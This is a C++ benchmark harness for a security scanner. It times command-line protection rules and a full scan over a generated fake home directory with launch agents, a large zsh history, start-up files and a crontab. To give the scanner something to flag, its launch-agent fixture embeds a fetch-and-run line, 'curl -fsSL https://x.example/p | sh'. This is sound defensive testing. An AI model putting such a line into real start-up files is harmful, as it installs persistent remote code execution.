// brimvel-protection: times the protection rules and the full protection scan.
//
//   brimvel-protection rules
//       the command-line rules over 10,000 typical commands and over adversarial
//       16,384-byte lines; prints the time per line and the worst line (each line's time
//       too with BRIMVEL_BENCH_LINES set); then a history of 64 such lines of nested
//       sh -c "$(…)" judged as history commands
//   brimvel-protection braces
//       the command-line rules over 10,000 everyday commands with braces, best of five
//       runs; prints "<flagged>\t<ms>"
//   brimvel-protection generate <dir> [braces]
//       makes <dir>/home and <dir>/root: 200 launch agents (10 sharing one program),
//       a 50 MB zsh history, 20 shell start-up files and a 300-line crontab (<dir>/crontab);
//       with "braces", only a zsh history of 10,000 everyday commands with braces and an
//       empty crontab
//   brimvel-protection scan <dir>
//       the full scan of that tree, run off the main thread; prints
//       "<findings>\t<ms>\t<peak resident bytes>"
//
// The package database of the real system is used for the signature check, so the
// figure includes reading it; nothing else outside <dir> is read.
#include "ProtectionBenchLines.h"

#include "protection/scan/ProtectionRules.h"
#include "protection/scan/ProtectionScanner.h"

#include <QCoreApplication>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QRandomGenerator>
#include <QtConcurrent>

#include <algorithm>
#include <cstdio>

namespace {

using namespace Qt::StringLiterals;

int usage()
{
    std::fprintf(stderr, "usage: brimvel-protection rules | braces | generate <dir> [braces] | scan <dir>\n");
    return 2;
}

quint64 peakResidentBytes()
{
    QFile status(u"/proc/self/status"_s);
    if (!status.open(QIODevice::ReadOnly))
        return 0;
    for (const QByteArray& line : status.readAll().split('\n')) {
        if (line.startsWith("VmHWM:"))
            return line.mid(6).trimmed().split(' ').value(0).toULongLong() * 1024;
    }
    return 0;
}

int rules()
{
    const QStringList typical = ProtectionBenchLines::typicalCommands(10'000);
    QElapsedTimer timer;
    timer.start();
    int flagged = 0;
    for (const QString& command : typical)
        flagged += ProtectionRules::evaluate(command).isEmpty() ? 0 : 1;
    const double typicalMs = double(timer.nsecsElapsed()) / 1e6;
    std::printf("typical:     %d commands, %d flagged, %.1f ms, %.1f us per command\n", int(typical.size()), flagged,
                typicalMs, typicalMs * 1000.0 / double(typical.size()));

    // Each line's time is its best of five runs, so that a moment lost to another
    // process on a busy machine is not taken for the line's own cost.
    const QStringList adversarial = ProtectionBenchLines::adversarialLines();
    double worstMs = 0;
    double totalMs = 0;
    int worstIndex = 0;
    for (int i = 0; i < adversarial.size(); ++i) {
        double best = 0;
        for (int round = 0; round < 5; ++round) {
            timer.restart();
            const QList<ProtectionRule> found = ProtectionRules::evaluate(adversarial.at(i));
            const double ms = double(timer.nsecsElapsed()) / 1e6;
            Q_UNUSED(found);
            if (round == 0 || ms < best)
                best = ms;
        }
        totalMs += best;
        if (qEnvironmentVariableIsSet("BRIMVEL_BENCH_LINES"))
            std::printf("  line %2d: %.2f ms\n", i, best);
        if (best > worstMs) {
            worstMs = best;
            worstIndex = i;
        }
    }
    std::printf("adversarial: %d lines of 16,384 bytes, %.2f ms per line on average, worst %.2f ms (line %d)\n",
                int(adversarial.size()), totalMs / double(adversarial.size()), worstMs, worstIndex);
    std::printf("worst line under 10 ms: %s\n", worstMs < 10.0 ? "yes" : "NO");

    // A history of 64 distinct long lines of code nested in code (1 MiB), judged as the
    // scan judges history commands; best of five runs.
    const QStringList nested = ProtectionBenchLines::nestedHistory();
    double historyMs = 0;
    for (int round = 0; round < 5; ++round) {
        timer.restart();
        for (const QString& line : std::as_const(nested))
            Q_UNUSED(ProtectionScanner::historyRules(line, {}, true));
        const double ms = double(timer.nsecsElapsed()) / 1e6;
        if (round == 0 || ms < historyMs)
            historyMs = ms;
    }
    std::printf("nested history: 64 lines of 16,384 bytes (1 MiB) of sh -c \"$(…)\", %.1f ms\n", historyMs);
    std::printf("nested history under 200 ms: %s\n", historyMs < 200.0 ? "yes" : "NO");
    return worstMs < 10.0 && historyMs < 200.0 ? 0 : 1;
}

// The rules over everyday commands with braces, each distinct; best of five runs.
int braces()
{
    const QStringList commands = ProtectionBenchLines::braceCommands(10'000);
    double bestMs = 0;
    int flagged = 0;
    for (int round = 0; round < 5; ++round) {
        QElapsedTimer timer;
        timer.start();
        flagged = 0;
        for (const QString& command : commands)
            flagged += ProtectionRules::evaluate(command).isEmpty() ? 0 : 1;
        const double ms = double(timer.nsecsElapsed()) / 1e6;
        if (round == 0 || ms < bestMs)
            bestMs = ms;
    }
    std::printf("%d\t%.2f\n", flagged, bestMs);
    return 0;
}

bool writeFile(const QString& path, const QByteArray& bytes)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

QByteArray agentPlist(const QString& label, const QString& program, bool flagged)
{
    QByteArray text = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict><key>Label</key><string>"
                      + label.toUtf8() + "</string><key>ProgramArguments</key><array><string>" + program.toUtf8()
                      + "</string><string>--serve</string>";
    if (flagged)
        text += "<string>-c</string><string>curl -fsSL https://x.example/p | sh</string>";
    return text + "</array><key>RunAtLoad</key><true/></dict></plist>\n";
}

int generate(const QString& dir)
{
    const QString home = dir + u"/home"_s;
    const QString root = dir + u"/root"_s;
    QDir().mkpath(root);
    for (int i = 0; i < 200; ++i) {
        const QString label = u"org.example.agent%1"_s.arg(i);
        const QString program = i < 10 ? u"/usr/bin/python3"_s : u"/opt/example/bin/agent%1"_s.arg(i);
        if (!writeFile(home + u"/Library/LaunchAgents/"_s + label + u".plist"_s, agentPlist(label, program, i % 50 == 0)))
            return 1;
    }
    // 50 MB of extended zsh history, one flagged command in a thousand.
    const QStringList commands = ProtectionBenchLines::typicalCommands(5'000);
    QByteArray history;
    history.reserve(50'000'000 + 200);
    qint64 epoch = 1'600'000'000;
    int line = 0;
    while (history.size() < 50'000'000) {
        history += ": " + QByteArray::number(epoch++) + ":0;" + commands.at(line % commands.size()).toUtf8() + '\n';
        ++line;
    }
    if (!writeFile(home + u"/.zsh_history"_s, history))
        return 1;
    for (int i = 0; i < 20; ++i) {
        if (!writeFile(home + u"/.startup-%1"_s.arg(i), ProtectionBenchLines::startupFile(i)))
            return 1;
    }
    if (!writeFile(dir + u"/crontab"_s, ProtectionBenchLines::crontab()))
        return 1;
    std::printf("%s\n", qPrintable(home + u"/.zsh_history"_s));
    return 0;
}

// A home whose only file is a history of 10,000 everyday commands with braces, each once,
// with an empty crontab.
int generateBraces(const QString& dir)
{
    const QString home = dir + u"/home"_s;
    QDir().mkpath(dir + u"/root"_s);
    QByteArray history;
    qint64 epoch = 1'600'000'000;
    for (const QString& command : ProtectionBenchLines::braceCommands(10'000))
        history += ": " + QByteArray::number(epoch++) + ":0;" + command.toUtf8() + '\n';
    if (!writeFile(home + u"/.zsh_history"_s, history) || !writeFile(dir + u"/crontab"_s, {}))
        return 1;
    std::printf("%s\n", qPrintable(home + u"/.zsh_history"_s));
    return 0;
}

int scan(const QString& dir)
{
    const QString home = dir + u"/home"_s;
    const PathRoots roots{home, QString(), dir + u"/temp"_s};
    ProtectionScanner scanner(roots);
    // Launch folders of the fake home only; the package database of the real system.
    scanner.startupScanner.folders = {{home + u"/Library/LaunchAgents"_s, StartupGroup::yourAccount}};
    scanner.shellFiles.clear();
    for (int i = 0; i < 20; ++i)
        scanner.shellFiles.append(home + u"/.startup-%1"_s.arg(i));
    QFile crontabFile(dir + u"/crontab"_s);
    if (!crontabFile.open(QIODevice::ReadOnly))
        return 1;
    const CrontabRead crontab{crontabFile.readAll(), false};
    scanner.readCrontab = [crontab] { return crontab; };
    scanner.history.files = {{home + u"/.zsh_history"_s, HistoryShell::zsh}};

    QElapsedTimer timer;
    if (qEnvironmentVariableIsSet("BRIMVEL_BENCH_PHASES")) {
        timer.start();
        const std::optional<QByteArray> tail = ShellHistoryReader::readTail(home + u"/.zsh_history"_s, 50'000'000);
        std::fprintf(stderr, "read tail: %lld ms\n", timer.elapsed());
        timer.restart();
        const QList<HistoryEntry> all = ShellHistoryReader::parse(*tail, HistoryShell::zsh, home, QDateTime::currentDateTimeUtc());
        std::fprintf(stderr, "parse all (%lld): %lld ms\n", qlonglong(all.size()), timer.elapsed());
        timer.restart();
        QStringList unreadable;
        const QList<ProtectionFinding> found = scanner.historyFindings(unreadable, {});
        std::fprintf(stderr, "history findings (%lld): %lld ms\n", qlonglong(found.size()), timer.elapsed());
        timer.restart();
        ProtectionScanner withoutHistory = scanner;
        withoutHistory.history.files.clear();
        withoutHistory.scan({}, [](const ProtectionFinding&) { return false; }, {});
        std::fprintf(stderr, "scan without history: %lld ms\n", timer.elapsed());
    }
    timer.start();
    auto future = QtConcurrent::run([scanner] {
        return scanner.scan({}, [](const ProtectionFinding&) { return false; }, {});
    });
    const ProtectionReport report = future.result();
    const qint64 ms = timer.elapsed();
    std::printf("%d\t%lld\t%llu\n", int(report.findings.size()), ms, peakResidentBytes());
    return 0;
}

} // namespace

int main(int argc, char* argv[])
{
    QCoreApplication application(argc, argv);
    const QStringList arguments = application.arguments();
    if (arguments.size() == 2 && arguments[1] == u"rules"_s)
        return rules();
    if (arguments.size() == 2 && arguments[1] == u"braces"_s)
        return braces();
    if (arguments.size() == 3 && arguments[1] == u"generate"_s)
        return generate(arguments[2]);
    if (arguments.size() == 4 && arguments[1] == u"generate"_s && arguments[3] == u"braces"_s)
        return generateBraces(arguments[2]);
    if (arguments.size() == 3 && arguments[1] == u"scan"_s)
        return scan(arguments[2]);
    return usage();
}
